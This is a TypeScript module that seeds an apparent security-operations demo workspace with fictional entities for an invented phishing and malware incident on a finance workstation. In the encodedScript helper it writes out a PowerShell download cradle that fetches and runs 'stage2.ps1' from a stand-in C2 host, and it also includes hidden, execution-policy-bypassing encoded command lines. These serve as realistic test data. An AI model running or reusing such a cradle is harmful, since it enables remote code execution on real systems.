/** Entity pool of the rich workspace: every entity kind the app knows, with realistic members. */
import type { JsonObject } from '../store.js';

/** An ISO time `minutesAgo` before the seed time. */
export type Ago = (minutesAgo: number) => string;

/**
 * One entity before it is stored. References between entities are written as seed keys, not as
 * final IDs: a hostEntityId of 'host-fin' means the seed whose key is 'host-fin'.
 */
export interface EntitySeed {
  /** Short key that incidents use to link the entity. */
  key: string;
  /**
   * A plain string, so the compiler does not catch a misspelt kind. The spelling matters, for
   * example 'Ip' and 'IoTDevice'.
   */
  kind: string;
  /**
   * The members differ by kind and may be sparse: 'acc-bare' and 'host-bare' carry only a few, so
   * a reader of this object cannot count on additionalData being there.
   */
  properties: JsonObject;
}

/**
 * Used where a member of additionalData holds a list as JSON text instead of a nested array, as
 * LoggedOnUsers and AuthDetails do.
 */
const json = (value: unknown) => JSON.stringify(value);

/**
 * Builds a fresh list on each call from its arguments alone, so the same clock and IDs give the
 * same entities. The tenant ID ends up in the accounts made by the account helper, the
 * subscription ID in 'azres-1'. Keys must stay unique, and they also feed guidFrom and hexFrom, so
 * renaming a key changes the IDs derived from it as well as the links that name it.
 */
export function entitySeeds(ago: Ago, tenantId: string, subscriptionId: string): EntitySeed[] {
  // Fills in a complete directory account. The host link is left out altogether when no hostKey is
  // given, rather than set to undefined. The last part of the SID depends only on the key's
  // length: 'acc-jdoe' has 8 characters, so it is 1100 + 56 = 1156. The display name is split at
  // spaces, the first word becoming the given name and the rest the surname: 'Kiran Patel (Admin)'
  // gives 'Kiran' and 'Patel (Admin)'. The two GUIDs use different salts, so one key yields two
  // unrelated values.
  const account = (key: string, name: string, display: string, upn: string, dept: string, title: string, manager: string, hostKey?: string): EntitySeed => ({
    key,
    kind: 'Account',
    properties: {
      ...(hostKey ? { hostEntityId: hostKey } : {}),
      accountName: name,
      displayName: display,
      friendlyName: name,
      aadTenantId: tenantId,
      aadUserId: guidFrom(key, 'acc'),
      isDomainJoined: true,
      dnsDomain: 'corp.contoso.example',
      ntDomain: 'CONTOSO',
      objectGuid: guidFrom(key, 'obj'),
      puid: '10037FFE8' + hexFrom(key, 7).toUpperCase(),
      sid: `S-1-5-21-1004336348-1177238915-682003330-${1100 + key.length * 7}`,
      upnSuffix: 'contoso.example',
      additionalData: {
        UpnName: name,
        UserPrincipalName: upn,
        MailAddress: upn,
        IsDeleted: 'False',
        IsEnabled: 'True',
        GivenName: display.split(' ')[0] ?? display,
        Surname: display.split(' ').slice(1).join(' '),
        JobTitle: title,
        Department: dept,
        ManagerName: manager,
        Sources: '["AzureActiveDirectory"]',
      },
    },
  });

  // Fills in a host that is joined to the domain and onboarded. Several names come from hostName:
  // 'fin-wks-042' gives the NetBIOS name 'FIN-WKS-042' and the FQDN
  // 'fin-wks-042.corp.contoso.example'. The users are bare account names, and each is put under
  // the CONTOSO domain before the list is turned into text, so 500 names make one long string, not
  // 500 array elements. The ip argument is stored only as text; no link to an Ip entity is made.
  const host = (key: string, hostName: string, os: string, osVersion: string, ip: string, users: string[], risk: string): EntitySeed => ({
    key,
    kind: 'Host',
    properties: {
      hostName,
      friendlyName: hostName,
      isDomainJoined: true,
      dnsDomain: 'corp.contoso.example',
      netBiosName: hostName.toUpperCase(),
      ntDomain: 'CONTOSO',
      omsAgentID: guidFrom(key, 'oms'),
      osFamily: os,
      osVersion,
      additionalData: {
        RiskScore: risk,
        HealthStatus: 'Active',
        OnboardingStatus: 'Onboarded',
        AadDeviceId: guidFrom(key, 'aad'),
        MdatpDeviceId: hexFrom(key, 40),
        AvStatus: 'Updated',
        FQDN: `${hostName}.corp.contoso.example`,
        LastSeen: ago(35),
        LastExternalIpAddress: '198.51.100.23',
        LastIpAddress: ip,
        LoggedOnUsers: json(users.map((u) => ({ AccountName: u, DomainName: 'CONTOSO' }))),
        DataSource: 'Microsoft Defender for Endpoint',
      },
    },
  });

  // The address doubles as the display name. geodataSeeds has a row for each address passed here,
  // so a new address needs a row there too if it is to have a location.
  const ip = (key: string, address: string): EntitySeed => ({
    key,
    kind: 'Ip',
    properties: { address, friendlyName: address },
  });

  // A null click count means the link has no click data: additionalData is omitted and source is
  // ignored, as for 'url-3'. Zero is a real count and keeps the block, so 'url-5' gets ClickCount
  // '0' and EmailCount '3'. Both counts are stored as text, and the email count is always three
  // above the clicks, so 14 clicks give '17'. FirstSeen lies 30 hours back.
  const url = (key: string, address: string, clicks: number | null, source: string): EntitySeed => ({
    key,
    kind: 'Url',
    properties: {
      url: address,
      friendlyName: address,
      ...(clicks === null ? {} : { additionalData: { ClickCount: String(clicks), EmailCount: String(clicks + 3), FirstSeen: ago(60 * 30), Source: source } }),
    },
  });

  // The entries tell one story, so shared values must change together. The address of
  // 'ip-internal' is also the last address of 'host-fin'. The mail subject, sender and attachment
  // link recur in the cluster, message, submission and 'url-2'. In the cluster, 9 phishing and 3
  // malware mails add up to the mailCount of 12. Times count back from the seed time, so larger
  // numbers are earlier: the mail arrives at 300 minutes, the two processes start at 190 and 185,
  // and the bookmark is created at 180.
  return [
    account('acc-jdoe', 'jdoe', 'Jamie Doe', 'jamie.doe@contoso.example', 'Finance', 'Accountant', "Dana O'Brien", 'host-fin'),
    account('acc-svc', 'svc-backup', 'Backup Service', 'svc-backup@contoso.example', 'IT Operations', 'Service account', 'Sam Rivera'),
    account('acc-admin', 'adm-kpatel', 'Kiran Patel (Admin)', 'adm-kpatel@contoso.example', 'IT', 'Domain administrator', 'Jordan Lee'),
    account('acc-ceo', 'mbrandt', 'Morgan Brandt', 'morgan.brandt@contoso.example', 'Executive', 'Chief Executive Officer', ''),
    {
      key: 'acc-bare',
      kind: 'Account',
      properties: { accountName: 'guest_7731', friendlyName: 'guest_7731', ntDomain: 'CONTOSO', additionalData: { Sources: '["SecurityEvent"]' } },
    },
    host('host-fin', 'fin-wks-042', 'Windows', '10.0.19045', '10.20.4.42', ['jdoe', 'adm-kpatel'], 'High'),
    host('host-dc', 'dc01', 'Windows', 'Server 2022', '10.0.0.10', ['adm-kpatel'], 'Medium'),
    host('host-web', 'web-prod-03', 'Linux', 'Ubuntu 22.04', '10.30.1.3', ['www-data'], 'Low'),
    // A remote desktop farm: hundreds of signed-in users in one entity.
    host(
      'host-rds',
      'rds-farm-01',
      'Windows',
      'Server 2019',
      '10.20.9.11',
      Array.from({ length: 500 }, (_, i) => `rds-user-${String(i + 1).padStart(3, '0')}`),
      'Medium',
    ),
    {
      key: 'host-bare',
      kind: 'Host',
      properties: { hostName: 'kiosk-lobby', friendlyName: 'kiosk-lobby', osFamily: 'Windows' },
    },
    ip('ip-1', '203.0.113.45'),
    ip('ip-2', '198.51.100.77'),
    ip('ip-3', '192.0.2.130'),
    ip('ip-4', '203.0.113.200'),
    ip('ip-5', '198.51.100.9'),
    ip('ip-6', '2001:db8:85a3::8a2e:370:7334'),
    ip('ip-internal', '10.20.4.42'),
    url('url-1', 'https://login.fabrikam-secure.co.uk/owa/auth/logon.aspx?replaceCurrent=1', 14, 'Office 365 ATP'),
    url('url-2', 'http://northwind-invoices.com/download/invoice_8812.zip', 3, 'Microsoft Defender for Office 365'),
    url('url-3', 'https://cdn.tailspin-updates.net/agent/update.ps1', null, ''),
    url('url-4', 'https://files.wingtip-files.io/s/3f9a2c', 1, 'Microsoft Defender for Office 365'),
    url('url-5', 'https://www.adatum-cdn.org/assets/js/loader.js', 0, 'Microsoft Defender for Cloud Apps'),
    {
      key: 'file-1',
      kind: 'File',
      properties: {
        fileName: 'invoice_8812.exe',
        friendlyName: 'invoice_8812.exe',
        directory: 'C:\\Users\\jdoe\\Downloads',
        hostEntityId: 'host-fin',
        fileHashEntityIds: [],
      },
    },
    {
      key: 'file-2',
      kind: 'File',
      properties: { fileName: 'update.ps1', friendlyName: 'update.ps1', directory: '/tmp' },
    },
    {
      key: 'hash-1',
      kind: 'FileHash',
      properties: {
        algorithm: 'SHA256',
        hashValue: '9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08',
        friendlyName: '9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08',
      },
    },
    {
      key: 'hash-2',
      kind: 'FileHash',
      properties: { algorithm: 'MD5', hashValue: '44d88612fea8a8f36de82e1278abb02f', friendlyName: '44d88612fea8a8f36de82e1278abb02f' },
    },
    {
      key: 'proc-1',
      kind: 'Process',
      properties: {
        processId: '7312',
        friendlyName: 'powershell.exe',
        commandLine: 'powershell.exe -NoProfile -ExecutionPolicy Bypass -EncodedCommand SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIAA=',
        creationTimeUtc: ago(190),
        elevationToken: 'Full',
        hostEntityId: 'host-fin',
      },
    },
    {
      key: 'proc-2',
      kind: 'Process',
      properties: {
        processId: '9044',
        friendlyName: 'powershell.exe',
        // An encoded script as attackers send it: one word of about 5000 characters.
        commandLine: `powershell.exe -NoP -NonI -W Hidden -Exec Bypass -EncodedCommand ${encodedScript(4930)}`,
        creationTimeUtc: ago(185),
        elevationToken: 'Limited',
        hostEntityId: 'host-fin',
      },
    },
    {
      key: 'reg-key',
      kind: 'RegistryKey',
      properties: {
        hive: 'HKEY_CURRENT_USER',
        key: 'Software\\Microsoft\\Windows\\CurrentVersion\\Run',
        friendlyName: 'HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Run',
      },
    },
    {
      key: 'reg-value',
      kind: 'RegistryValue',
      properties: {
        friendlyName: 'OneDriveSyncHelper',
        valueName: 'OneDriveSyncHelper',
        valueData: 'C:\\Users\\jdoe\\AppData\\Roaming\\odsync.exe /silent',
        valueType: 'String',
      },
    },
    {
      key: 'malware-1',
      kind: 'Malware',
      properties: { malwareName: 'Trojan:Win32/Emotet.RPX!MTB', friendlyName: 'Trojan:Win32/Emotet.RPX!MTB', category: 'Trojan' },
    },
    {
      key: 'cloudapp-1',
      kind: 'CloudApplication',
      properties: { appId: 11161, appName: 'Office 365', instanceName: 'Office 365', friendlyName: 'Office 365' },
    },
    {
      key: 'azres-1',
      kind: 'AzureResource',
      properties: {
        resourceId: `/subscriptions/${subscriptionId}/resourceGroups/rg-soc/providers/Microsoft.Compute/virtualMachines/web-prod-03`,
        subscriptionId,
        friendlyName: 'web-prod-03',
      },
    },
    {
      key: 'dns-1',
      kind: 'DnsResolution',
      properties: { domainName: 'c2.tailspin-updates.net', ipAddressEntityIds: [], friendlyName: 'c2.tailspin-updates.net' },
    },
    {
      key: 'mailbox-1',
      kind: 'Mailbox',
      properties: {
        mailboxPrimaryAddress: 'jamie.doe@contoso.example',
        displayName: 'Jamie Doe',
        upn: 'jamie.doe@contoso.example',
        externalDirectoryObjectId: guidFrom('mailbox-1', 'ext'),
        friendlyName: 'jamie.doe@contoso.example',
      },
    },
    {
      key: 'mailcluster-1',
      kind: 'MailCluster',
      properties: {
        friendlyName: 'Invoice lure cluster',
        clusterGroup: 'Invoice 8812 lure',
        clusterSourceIdentifier: guidFrom('mailcluster-1', 'src'),
        clusterSourceType: 'Similarity',
        clusterQueryStartTime: ago(60 * 24 * 3),
        clusterQueryEndTime: ago(60),
        countByDeliveryStatus: { deliveryStatus: 9 },
        countByThreatType: { Phish: 9, Malware: 3 },
        countByProtectionStatus: { NotProtected: 9, Blocked: 3 },
        mailCount: 12,
        query: 'EmailEvents\n| where Subject has "Invoice 8812"\n| summarize count() by DeliveryAction',
        queryTime: ago(55),
        threats: ['Phish', 'Malware'],
        source: 'Office 365 ATP',
        isVolumeAnomaly: false,
        additionalData: {
          FirstSeen: ago(60 * 24 * 3),
          IsVolumeAnamoly: 'false',
          CountByDeliveryLocation: '{"Inbox":9,"Quarantine":3}',
          ClusterBy: 'Subject',
          ClusterByValue: 'Invoice 8812 overdue',
        },
      },
    },
    {
      key: 'mailmessage-1',
      kind: 'MailMessage',
      properties: {
        friendlyName: 'Invoice 8812 overdue',
        p1Sender: 'billing@northwind-invoices.com',
        p1SenderDisplayName: 'Northwind Billing',
        p1SenderDomain: 'northwind-invoices.com',
        p2Sender: 'billing@northwind-invoices.com',
        p2SenderDisplayName: 'Northwind Billing',
        p2SenderDomain: 'northwind-invoices.com',
        senderIP: '198.51.100.77',
        recipient: 'jamie.doe@contoso.example',
        receiveDate: ago(60 * 5),
        subject: 'Invoice 8812 overdue',
        language: 'en',
        networkMessageId: guidFrom('mailmessage-1', 'net'),
        internetMessageId: '<DB7PR08MB3353.eurprd08.prod.outlook.example>',
        deliveryAction: 'Delivered',
        antispamDirection: 'Inbound',
        deliveryLocation: 'Inbox',
        threats: ['Phish', 'Malware'],
        threatDetectionMethods: ['URL detonation', 'File reputation'],
        urls: ['http://northwind-invoices.com/download/invoice_8812.zip'],
        additionalData: {
          OriginalDeliveryLocation: 'Inbox',
          AuthDetails: json([
            { Name: 'SPF', Value: 'Fail' },
            { Name: 'DKIM', Value: 'None' },
            { Name: 'DMARC', Value: 'Fail' },
          ]),
          FirstSeen: ago(60 * 5),
          Source: 'Microsoft Defender for Office 365',
        },
      },
    },
    {
      key: 'submission-1',
      kind: 'SubmissionMail',
      properties: {
        friendlyName: 'User submission: Invoice 8812 overdue',
        networkMessageId: guidFrom('mailmessage-1', 'net'),
        submissionId: guidFrom('submission-1', 'sub'),
        submitter: 'jamie.doe@contoso.example',
        submissionDate: ago(60 * 4),
        timestamp: ago(60 * 5),
        recipient: 'jamie.doe@contoso.example',
        sender: 'billing@northwind-invoices.com',
        senderIp: '198.51.100.77',
        subject: 'Invoice 8812 overdue',
        reportType: 'Phish',
      },
    },
    {
      key: 'group-1',
      kind: 'SecurityGroup',
      properties: {
        friendlyName: 'Finance Admins',
        distinguishedName: 'CN=Finance Admins,OU=Groups,DC=corp,DC=contoso,DC=example',
        objectGuid: guidFrom('group-1', 'obj'),
        sid: 'S-1-5-21-1004336348-1177238915-682003330-2211',
      },
    },
    {
      key: 'iot-1',
      kind: 'IoTDevice',
      properties: {
        friendlyName: 'PLC Line 3',
        deviceId: 'plc-line3-0042',
        deviceName: 'PLC Line 3',
        deviceType: 'Industrial',
        deviceSubType: 'PLC',
        edgeId: 'edge-gw-07',
        firmwareVersion: '4.2.1',
        importance: 'High',
        iotSecurityAgentId: guidFrom('iot-1', 'agent'),
        isAuthorized: true,
        isProgramming: false,
        isScanner: false,
        macAddress: '00:1B:1B:4C:2A:11',
        model: 'S7-1500',
        vendor: 'Fabrikam Automation',
        serialNumber: 'FA-1500-778812',
        operatingSystem: 'Proprietary RTOS',
        purdueLayer: 'ProcessControl',
        sensor: 'ot-sensor-plant2',
        source: 'Microsoft Defender for IoT',
        site: 'Plant 2',
        zone: 'Assembly',
        owners: ['ot-team@contoso.example', 'plant2-ops@contoso.example'],
        protocols: ['Modbus', 'S7', 'HTTP'],
        additionalData: { lastActivity: ago(12), Firmware: '4.2.1', alertCount: '2', 'Network scanner': 'false' },
      },
    },
    {
      key: 'iot-2',
      kind: 'IoTDevice',
      properties: {
        friendlyName: 'ENG-WS-07',
        deviceId: 'eng-ws-07',
        deviceName: 'ENG-WS-07',
        deviceType: 'Engineering Station',
        deviceSubType: 'Workstation',
        importance: 'High',
        isAuthorized: false,
        isProgramming: true,
        isScanner: true,
        macAddress: '00:1B:1B:4C:2A:7E',
        vendor: 'Contoso Systems',
        operatingSystem: 'Windows 10 IoT Enterprise',
        purdueLayer: 'SupervisoryControl',
        sensor: 'ot-sensor-plant2',
        source: 'Microsoft Defender for IoT',
        site: 'Plant 2',
        zone: 'Engineering',
        owners: ['ot-team@contoso.example'],
        protocols: ['S7', 'RDP'],
        additionalData: { 'Programming events': '14', lastActivity: ago(9) },
      },
    },
    {
      key: 'bookmark-1',
      kind: 'Bookmark',
      properties: {
        friendlyName: 'Suspicious PowerShell on fin-wks-042',
        displayName: 'Suspicious PowerShell on fin-wks-042',
        created: ago(60 * 3),
        createdBy: { objectId: 'a1e0c001-0000-4000-8000-00000000a1e0', email: 'alex@contoso.example', name: 'Alex Morgan' },
        updated: ago(60 * 2),
        updatedBy: { objectId: 'a1e0c001-0000-4000-8000-00000000a1e0', email: 'alex@contoso.example', name: 'Alex Morgan' },
        eventTime: ago(60 * 3 + 20),
        incidentInfo: { incidentId: '', severity: 'High', title: 'Multi-stage attack on finance workstation', relationName: 'bookmark' },
        notes: 'Encoded command launched from Outlook child process.',
        labels: ['powershell', 'hunting'],
        query: 'DeviceProcessEvents\n| where FileName =~ "powershell.exe" and ProcessCommandLine has "-EncodedCommand"',
        queryResult: '{"DeviceName":"fin-wks-042","AccountName":"jdoe"}',
      },
    },
  ];
}

/** A kind of entity that Sentinel has and the app's field catalogue does not: a network adapter. */
export function outsideCatalogueSeed(): EntitySeed {
  // Kept apart from the list in entitySeeds so that a caller adds it deliberately. It needs no
  // clock because it holds no times, and it names its host only in the display text, without a
  // hostEntityId.
  return {
    key: 'nic-1',
    kind: 'Nic',
    properties: { friendlyName: 'Ethernet0 (fin-wks-042)', macAddress: '00:15:5D:01:42:42', vlans: ['120'] },
  };
}

/** Base64 of a UTF-16 PowerShell script, `length` characters long, the same every run. */
function encodedScript(length: number): string {
  // Only ever handled as text here: repeated, encoded and cut. The double quotes let the single
  // quotes stand unescaped, and '$c' is not interpolated. The host is the one 'dns-1' resolves,
  // and whoisSeeds has a record for its parent domain.
  const script = "$c=New-Object Net.WebClient;$c.Headers.Add('User-Agent','Mozilla/5.0');IEX $c.DownloadString('http://c2.tailspin-updates.net/stage2.ps1');";
  // Rounding the repeat count up gives at least `length` characters of script, and UTF-16 plus
  // Base64 makes that longer still, so the cut never runs short. For 4930, the 138-character
  // script is repeated 36 times, giving 4968 characters, 9936 bytes and 13248 Base64 characters,
  // of which the first 4930 are kept. The cut can fall inside a Base64 group, so the result need
  // not decode completely.
  return Buffer.from(script.repeat(Math.ceil(length / script.length)), 'utf16le')
    .toString('base64')
    .slice(0, length);
}

/** Stable GUID-looking text derived from a key, so linked members agree across runs. */
export function guidFrom(key: string, salt: string): string {
  // The salt goes in front of the key, so one entity can have several IDs that differ. Calls with
  // the same key and salt agree: the mail message and its submission both use 'mailmessage-1' with
  // 'net' and so share a network message ID.
  const h = hexFrom(`${salt}:${key}`, 32);
  // Digits 12 and 16 of the hash are skipped and replaced by a fixed '4' and 'a', the version and
  // variant marks of a random GUID. Each of those groups therefore takes three hash digits, which
  // keeps the usual 8-4-4-4-12 layout.
  return `${h.slice(0, 8)}-${h.slice(8, 12)}-4${h.slice(13, 16)}-a${h.slice(17, 20)}-${h.slice(20, 32)}`;
}

/**
 * Turns text into any number of lower-case hex digits without randomness. The length does not
 * enter the hash, so a shorter result is the beginning of a longer one for the same text. A length
 * of zero gives an empty string. This is for stable demo IDs, not for cryptographic use.
 */
export function hexFrom(text: string, length: number): string {
  let out = '';
  // The starting value of 32-bit FNV-1a. It is set once, outside the loop, so each round carries
  // on from the hash of the round before.
  let h = 2166136261;
  // Each round adds eight digits, so 32 digits take four rounds, 40 take five, and 7 take one
  // round that is then cut.
  for (let round = 0; out.length < length; round++) {
    // The FNV-1a step: XOR first, then multiply by the prime. Math.imul keeps the low 32 bits,
    // where an ordinary product could exceed what a number holds exactly. It returns a signed
    // result, and the unsigned shift makes that non-negative; otherwise toString(16) could write a
    // minus sign. The round number in front of the text changes the input for every block.
    // Changing anything here changes every derived ID.
    for (const ch of `${round}:${text}`) h = Math.imul(h ^ ch.charCodeAt(0), 16777619) >>> 0;
    // Padding keeps the block at eight digits when the hash has leading zeros; without it the
    // digits after it would shift.
    out += h.toString(16).padStart(8, '0');
  }
  return out.slice(0, length);
}

/** Geodata per seeded address; `country` is lower case and there is no `countryCode`, as the service answers. */
export function geodataSeeds(): JsonObject[] {
  // All arguments are strings, so the compiler does not notice two that are swapped; latitude
  // comes before longitude. Coordinates stay text, which keeps trailing zeros such as '52.3740',
  // while the three confidence numbers are the same for every row. The region repeats the
  // continent.
  const row = (
    ipAddr: string,
    city: string,
    state: string,
    stateCode: string,
    country: string,
    continent: string,
    organization: string,
    carrier: string,
    asn: string,
    lat: string,
    lon: string,
  ): JsonObject => ({
    asn,
    carrier,
    city,
    cityCf: 80,
    continent,
    country,
    countryCf: 95,
    ipAddr,
    ipRoutingType: 'fixed',
    latitude: lat,
    longitude: lon,
    organization,
    organizationType: 'Internet Service Provider',
    region: continent,
    state,
    stateCf: 80,
    stateCode,
  });
  // Letter case is mixed on purpose in the data, from 'AMSTERDAM' to 'lagos', and is passed on
  // unchanged. The private address has empty place names and coordinates of '0', so a reader must
  // not take it for a real position.
  return [
    row('203.0.113.45', 'AMSTERDAM', 'noord-holland', 'nh', 'netherlands', 'europe', 'LEASEWEB NETHERLANDS B.V.', 'leaseweb', '60781', '52.3740', '4.8897'),
    row('198.51.100.77', 'lagos', 'lagos', 'la', 'nigeria', 'africa', 'tailspin hosting ltd', 'tailspin hosting', '37148', '6.4541', '3.3947'),
    row('192.0.2.130', 'SÃO PAULO', 'são paulo', 'sp', 'brazil', 'south america', 'fabrikam telecom', 'fabrikam mobile', '28573', '-23.5505', '-46.6333'),
    row(
      '203.0.113.200',
      "st. john's",
      'newfoundland and labrador',
      'nl',
      'canada',
      'north america',
      'northwind networks',
      'northwind',
      '577',
      '47.5615',
      '-52.7126',
    ),
    row('198.51.100.9', 'frankfurt am main', 'hessen', 'he', 'germany', 'europe', 'adatum cloud gmbh', 'adatum', '24940', '50.1109', '8.6821'),
    row(
      '2001:db8:85a3::8a2e:370:7334',
      'redmond',
      'washington',
      'wa',
      'united states',
      'north america',
      'contoso isp',
      'contoso',
      '8075',
      '47.6740',
      '-122.1215',
    ),
    row('10.20.4.42', '', '', '', '', '', 'private address space', '', '', '0', '0'),
  ];
}

/**
 * Holds one record for the registered domain of each Url seed, not for its full host name:
 * 'login.fabrikam-secure.co.uk' is covered by 'fabrikam-secure.co.uk'. Recent registrations are
 * relative to the seed time, so they keep their age, while expiry dates are fixed.
 */
export function whoisSeeds(ago: Ago): JsonObject[] {
  // Street is a list of lines and fax is always null. Details that are not known are passed as
  // empty strings, so a reader meets both null and empty text.
  const contact = (
    name: string,
    org: string,
    street: string[],
    city: string,
    state: string,
    postal: string,
    country: string,
    phone: string,
    email: string,
  ): JsonObject => ({
    name,
    org,
    street,
    city,
    state,
    postal,
    country,
    phone,
    fax: null,
    email,
  });
  // The argument order is phone, email, URL, then server; all are strings, so a swap would still
  // compile.
  const registrar = (name: string, phone: string, email: string, url: string, server: string): JsonObject => ({
    name,
    abuseContactPhone: phone,
    abuseContactEmail: email,
    url,
    whoisServer: server,
  });
  // The records differ in how much they contain. One has no billing contact, one has null for all
  // four contacts and empty name server and status lists, and the last has no parsedWhois at all.
  // Code that reads them has to check each level before going deeper. Domain ages run from 2 days
  // for 'wingtip-files.io' to 30 for 'northwind-invoices.com', and 'adatum-cdn.org' has fixed
  // dates years back as the long-established case.
  return [
    {
      domain: 'fabrikam-secure.co.uk',
      server: 'whois.nic.uk',
      created: ago(60 * 24 * 12),
      updated: ago(60 * 24 * 10),
      expires: '2027-12-01T00:00:00Z',
      parsedWhois: {
        registrar: registrar('Namecheap, Inc.', '+1.6613102107', 'abuse@namecheap.example', 'https://www.namecheap.example', 'whois.namecheap.example'),
        contacts: {
          admin: contact(
            'REDACTED FOR PRIVACY',
            'Privacy service provided by Withheld for Privacy ehf',
            ['Kalkofnsvegur 2', 'Reykjavik Capital Region'],
            'Reykjavik',
            'Capital Region',
            '101',
            'IS',
            '+354.4212434',
            'admin@withheldforprivacy.example',
          ),
          registrant: contact(
            'REDACTED FOR PRIVACY',
            'Privacy service provided by Withheld for Privacy ehf',
            ['Kalkofnsvegur 2'],
            'Reykjavik',
            'Capital Region',
            '101',
            'IS',
            '+354.4212434',
            'registrant@withheldforprivacy.example',
          ),
          billing: null,
          tech: contact('REDACTED FOR PRIVACY', '', ['Kalkofnsvegur 2'], 'Reykjavik', '', '101', 'IS', '', 'tech@withheldforprivacy.example'),
        },
        nameServers: ['dns1.registrar-servers.example', 'dns2.registrar-servers.example'],
        statuses: ['clientTransferProhibited'],
      },
    },
    {
      domain: 'northwind-invoices.com',
      server: 'whois.verisign-grs.com',
      created: ago(60 * 24 * 30),
      updated: ago(60 * 24 * 29),
      expires: '2027-11-18T10:12:44Z',
      parsedWhois: {
        registrar: registrar(
          'Tailspin Registrar LLC',
          '+1.4805058800',
          'abuse@tailspin-registrar.example',
          'http://www.tailspin-registrar.example',
          'whois.tailspin-registrar.example',
        ),
        contacts: {
          admin: contact(
            'Domain Admin',
            'Northwind Billing',
            ['12 Harbour Road'],
            'LAGOS',
            'Lagos',
            '101241',
            'NG',
            '+234.8012345678',
            'hostmaster@northwind-invoices.com',
          ),
          registrant: contact(
            'Domain Admin',
            'Northwind Billing',
            ['12 Harbour Road'],
            'LAGOS',
            'Lagos',
            '101241',
            'NG',
            '+234.8012345678',
            'hostmaster@northwind-invoices.com',
          ),
          billing: contact('Domain Admin', 'Northwind Billing', ['12 Harbour Road'], 'LAGOS', 'Lagos', '101241', 'NG', '', ''),
          tech: contact('Hosting Support', 'Tailspin Hosting Ltd', ['PO Box 99'], 'Lagos', 'Lagos', '', 'NG', '', 'support@tailspin-hosting.example'),
        },
        nameServers: ['ns1.tailspin-hosting.example', 'ns2.tailspin-hosting.example'],
        statuses: ['clientDeleteProhibited', 'clientTransferProhibited', 'clientUpdateProhibited'],
      },
    },
    {
      domain: 'tailspin-updates.net',
      server: 'whois.verisign-grs.com',
      created: ago(60 * 24 * 6),
      updated: ago(60 * 24 * 6),
      expires: '2027-12-12T00:00:00Z',
      parsedWhois: {
        registrar: registrar('Adatum Domains', '', 'abuse@adatum-domains.example', '', ''),
        contacts: { admin: null, registrant: null, billing: null, tech: null },
        nameServers: [],
        statuses: [],
      },
    },
    {
      domain: 'adatum-cdn.org',
      server: 'whois.publicinterestregistry.org',
      created: '2016-03-04T08:00:00Z',
      updated: '2025-02-20T09:30:00Z',
      expires: '2028-03-04T08:00:00Z',
      parsedWhois: {
        registrar: registrar(
          'MarkMonitor Example',
          '+1.2083895770',
          'abusecomplaints@markmonitor.example',
          'http://www.markmonitor.example',
          'whois.markmonitor.example',
        ),
        contacts: {
          admin: contact(
            'Adatum Hostmaster',
            'Adatum Corporation',
            ['1 Adatum Way', 'Building 7'],
            'Seattle',
            'WA',
            '98101',
            'US',
            '+1.2065550100',
            'hostmaster@adatum-cdn.org',
          ),
          registrant: contact(
            'Adatum Hostmaster',
            'Adatum Corporation',
            ['1 Adatum Way'],
            'Seattle',
            'WA',
            '98101',
            'US',
            '+1.2065550100',
            'hostmaster@adatum-cdn.org',
          ),
          billing: contact('Adatum Billing', 'Adatum Corporation', ['1 Adatum Way'], 'Seattle', 'WA', '98101', 'US', '', 'billing@adatum-cdn.org'),
          tech: contact('Adatum NetOps', 'Adatum Corporation', ['1 Adatum Way'], 'Seattle', 'WA', '98101', 'US', '+1.2065550111', 'netops@adatum-cdn.org'),
        },
        nameServers: ['ns1.adatum-cdn.org', 'ns2.adatum-cdn.org', 'ns3.adatum-cdn.org'],
        statuses: ['clientUpdateProhibited', 'clientTransferProhibited', 'clientDeleteProhibited', 'serverTransferProhibited'],
      },
    },
    {
      // A registry that only returns the raw record: no parsed fields.
      domain: 'wingtip-files.io',
      server: 'whois.nic.io',
      created: ago(60 * 24 * 2),
      updated: ago(60 * 24 * 2),
      expires: '2027-12-16T00:00:00Z',
    },
  ];
}
